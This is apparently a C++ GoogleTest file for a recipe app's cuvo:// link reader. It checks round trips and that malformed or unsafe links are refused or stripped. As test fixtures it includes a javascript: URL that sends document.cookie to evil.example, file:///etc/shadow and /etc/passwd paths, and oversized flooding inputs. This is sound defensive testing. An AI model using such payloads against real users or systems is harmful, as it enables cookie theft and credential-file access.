// Reading cuvo:// links back: what the sheet makes reads back whole, and every malformed link is
// refused with a sentence that says what is wrong.

#include "cuvo/model/ReceivedLink.h"

#include "cuvo/model/DraftBounds.h"
#include "cuvo/model/ImportLink.h"
#include "cuvo/model/RecipeJSON.h"
#include "cuvo/platform/Base64.h"

#include <gtest/gtest.h>

using namespace cuvo;

namespace {

// Every common field is set. imageData holds bytes that begin like a JPEG but are no picture, and
// the step text contains + and /, which are also Base64 characters.
model::RecipeDraft lemonTart() {
    model::RecipeDraft draft;
    draft.title = "Lemon Tart";
    draft.author = "Ana";
    draft.yield = "8 slices";
    draft.prepMinutes = 30;
    draft.ingredients = {"200 g flour", "3 lemons"};
    draft.steps.emplace_back(std::nullopt, std::vector<std::string>{"Bake it, 30 min + rest."});
    draft.imageData = std::string("\xff\xd8\xff\xe0 not really a photo ++//");
    return draft;
}

std::string draftLink(const std::string& base64) {
    // The json value is put in raw, so tests can hand ReceivedLink::read Base64 that ImportLink
    // would never produce.
    return platform::Url::fromComponents("cuvo", "draft", {{"json", base64}})->absoluteString();
}

std::string draftLinkOfJSON(const std::string& json) {
    return draftLink(platform::Base64::encode(json));
}

} // namespace

TEST(ReceivedLink, ReadsBackTheLinksTheSheetMakes) {
    const auto draft = lemonTart();
    // The picture here is far below largestPictureAsIs, so it travels unchanged and no re-encoder
    // is needed.
    auto link = model::ImportLink::url(draft, nullptr);
    ASSERT_TRUE(link);
    auto content = model::ReceivedLink::read(link->absoluteString());
    ASSERT_TRUE(std::holds_alternative<model::ReceivedLink::Draft>(content));
    EXPECT_TRUE(std::get<model::ReceivedLink::Draft>(content).draft == draft);

    // The page address has a query with & and + and a fragment, all of which must survive the
    // round trip.
    auto page = platform::Url::parse("https://example.com/tart?a=1&b=2+3#top");
    auto importLink = model::ImportLink::url(*page);
    ASSERT_TRUE(importLink);
    content = model::ReceivedLink::read(importLink->absoluteString());
    ASSERT_TRUE(std::holds_alternative<model::ReceivedLink::Import>(content));
    EXPECT_EQ(std::get<model::ReceivedLink::Import>(content).page.absoluteString(),
              page->absoluteString());
}

TEST(ReceivedLink, ADraftLinkKeepsOnlyWebAddresses) {
    const auto original = lemonTart();
    auto draft = original;
    // Non-web sourceURL and imageURL values are written into the link but dropped on reading, so
    // the received draft equals the original, which had neither.
    draft.sourceURL =
        platform::Url::parse("javascript:fetch('https://evil.example/'+document.cookie)");
    draft.imageURL = platform::Url::parse("file:///etc/shadow");
    auto link = model::ImportLink::url(draft, nullptr);
    ASSERT_TRUE(link);
    const auto content = model::ReceivedLink::read(link->absoluteString());
    ASSERT_TRUE(std::holds_alternative<model::ReceivedLink::Draft>(content));
    EXPECT_TRUE(std::get<model::ReceivedLink::Draft>(content).draft == original);
}

TEST(ReceivedLink, RefusesEveryMalformedLinkWithItsReason) {
    // The JSON of lemonTart; the edits below each break one thing in it.
    auto json = model::RecipeJSON::write(lemonTart());
    // What a page can put in a link to fill a disk: more lines than any recipe has.
    model::RecipeDraft flood = lemonTart();
    flood.imageData.reset();
    // One ingredient past DraftBounds::maximumIngredients; the expected message quotes both
    // counts, 1001 and 1000.
    flood.ingredients.assign(model::DraftBounds::maximumIngredients + 1, "1 egg");
    model::RecipeDraft wordy = lemonTart();
    wordy.imageData.reset();
    // The summary alone fills maximumTextBytes, so the title, ingredients and other text push the
    // draft over the text limit.
    wordy.summary.assign(model::DraftBounds::maximumTextBytes, 'a');
    std::string withoutYield = json;
    // Renaming the key removes the required "yield" while the JSON stays valid; 7 is the length of
    // "yield" with its quotes.
    withoutYield.replace(withoutYield.find("\"yield\""), 7, "\"yielded\"");
    std::string badStepId = json;
    // The +6 skips past "id":" to the value's first character. The first 8 characters, the first
    // UUID group, are overwritten so the value no longer parses as a UUID.
    badStepId.replace(badStepId.find("\"id\":\"") + 6, 8, "NOT-A-ID");
    struct Case {
        const char* name;
        std::string link;
        const char* reason; // a part of the message
    };
    const Case cases[] = {
        {"not a link", "lemon tart", "not a Cuvo link"},
        {"another scheme", "https://example.com/", "not a Cuvo link"},
        {"unknown kind", "cuvo://open?json=e30=", "neither names"},
        {"import without address", "cuvo://import", "names no web page"},
        {"import of a local file", "cuvo://import?url=file:///etc/passwd",
         "not “file:///etc/passwd”"},
        {"import of a script", "cuvo://import?url=javascript:alert(1)", "http or https"},
        {"draft without recipe", "cuvo://draft?json=", "carries no recipe"},
        {"bad Base64", "cuvo://draft?json=%21%21%21", "not Base64"},
        {"Base64 of no JSON", draftLinkOfJSON("<html>"), "not JSON"},
        {"JSON of no object", draftLinkOfJSON("[1,2]"), "not a JSON object"},
        {"a required key missing", draftLinkOfJSON(withoutYield), "“yield” is missing"},
        {"a step id that is no UUID", draftLinkOfJSON(badStepId), "step 1: “id” is not a UUID"},
        {"ten megabytes", "cuvo://draft?json=" + std::string(10 * 1024 * 1024, 'A'), "too long"},
        {"1001 ingredients", draftLinkOfJSON(model::RecipeJSON::write(flood)),
         "too large to be a recipe (1001 ingredients; a recipe holds at most 1000)"},
        {"a megabyte of text", draftLinkOfJSON(model::RecipeJSON::write(wordy)),
         "bytes of text; a recipe holds at most 1048576"},
    };
    for (const auto& entry : cases) {
        SCOPED_TRACE(entry.name);
        // Every case must throw Refused, and a return is recorded as a failure. Each message must
        // contain its reason and stay under 200 characters, so no message quotes a long link
        // whole.
        try {
            model::ReceivedLink::read(entry.link);
            ADD_FAILURE() << "read";
        } catch (const model::ReceivedLink::Refused& refused) {
            EXPECT_NE(std::string(refused.what()).find(entry.reason), std::string::npos)
                << refused.what();
            EXPECT_LT(std::string(refused.what()).size(), 200u) << "a message quotes a whole link";
        }
    }
}
